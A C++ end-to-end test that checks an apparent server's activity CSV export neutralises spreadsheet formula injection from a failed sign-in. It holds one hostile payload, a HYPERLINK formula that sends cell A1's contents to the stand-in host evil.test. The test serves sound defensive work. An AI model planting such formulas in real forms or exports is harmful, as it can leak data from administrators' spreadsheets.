// The real server on a private installation: a failed sign-in whose e-mail is a spreadsheet
// formula is recorded without signing in, and the activity export that an administrator
// downloads carries it as text. The file is read back with Python's csv module, as a
// spreadsheet or a script would read it.
#include <gtest/gtest.h>

#include <fstream>

#include "src/base/files.h"
#include "src/base/json.h"
#include "src/base/strings.h"
#include "tests/support/server_fixture.h"

namespace tarnwick::testing {
namespace {

constexpr char kToken[] = "e2e-activity-token-0123456789abcdef";
constexpr char kPassword[] = "first administrator password";
constexpr char kFormula[] = R"(=HYPERLINK("http://evil.test/?"&A1,"open"))";

std::string cookiePair(const HTTPAnswer& a, const std::string& name) {
  auto range = a.headers.equal_range("set-cookie");
  for (auto it = range.first; it != range.second; ++it)
    if (it->second.rfind(name + "=", 0) == 0) return it->second.substr(0, it->second.find(';'));
  return "";
}

// Prints every record of the CSV file as one JSON array of arrays.
constexpr char kReader[] = R"(import csv, json, sys
with open(sys.argv[1], newline="", encoding="utf-8") as f:
    print(json.dumps(list(csv.reader(f, strict=True))))
)";

TEST(ActivityEndToEnd, FormulaFromAFailedSignInIsExportedAsText) {
  ServerFixture f({}, {{"TARNWICK_BOOTSTRAP_TOKEN", kToken}});
  ASSERT_TRUE(f.Start()) << f.child()->Output();
  const int port = f.port();

  auto link = Fetch(port, "GET", std::string("/setup/") + kToken);
  ASSERT_EQ(link.status, 303) << link.body;
  auto created = Fetch(
      port, "POST", "/api/setup/admin",
      {"Cookie: " + cookiePair(link, "tarnwick_bootstrap"), "Content-Type: application/json"},
      std::string(R"({"organisation":"Example Ltd","name":"Ada",)") +
          R"("email":"ada@example.com","password":")" + kPassword + R"(","accept_eula":true})");
  ASSERT_EQ(created.status, 201) << created.body;
  const std::string admin = "Cookie: " + cookiePair(created, "tarnwick_session");

  // Anyone can make the server store this e-mail (in lower case): no sign-in is needed to fail
  // one.
  boost::json::object attempt{{"email", kFormula}, {"password", "wrong password"}};
  auto failed = Fetch(port, "POST", "/api/session/login", {"Content-Type: application/json"},
                      boost::json::serialize(attempt));
  EXPECT_EQ(failed.status, 401) << failed.body;

  auto csv = Fetch(port, "GET", "/api/admin/activity/export.csv", {admin});
  ASSERT_EQ(csv.status, 200) << csv.body;
  EXPECT_EQ(csv.header("content-type"), "text/csv; charset=utf-8");
  EXPECT_EQ(csv.header("content-disposition"), "attachment; filename=\"tarnwick-audit.csv\"");

  TempDir dir;
  const std::string file = dir / "tarnwick-audit.csv";
  const std::string reader = dir / "read.py";
  { std::ofstream(file, std::ios::binary) << csv.body; }
  { std::ofstream(reader) << kReader; }
  Child python({"/usr/bin/python3", reader, file});
  ASSERT_EQ(python.Wait(std::chrono::seconds(60)), 0) << python.Output();
  auto records = base::json::Parse(python.Output());
  ASSERT_TRUE(records && records->is_array()) << python.Output();

  const auto& rows = records->as_array();
  ASSERT_GE(rows.size(), 2u) << csv.body;
  EXPECT_EQ(boost::json::serialize(rows[0]),
            R"(["record_type","time","actor","role","event","outcome","resource","request_id",)"
            R"("source_ip","detail"])");
  int formula_rows = 0;
  for (const auto& row : rows) {
    ASSERT_EQ(row.as_array().size(), 10u) << row;
    for (const auto& cell : row.as_array()) {
      const auto& text = cell.as_string();
      EXPECT_TRUE(text.empty() ||
                  (text[0] != '=' && text[0] != '+' && text[0] != '-' && text[0] != '@'))
          << row;
    }
    if (row.at(0) == "access" && row.at(2).as_string() == "'" + base::ToLower(kFormula)) {
      ++formula_rows;
      EXPECT_EQ(row.at(5), "failed") << row;
    }
  }
  EXPECT_EQ(formula_rows, 1) << csv.body;
}

}  // namespace
}  // namespace tarnwick::testing
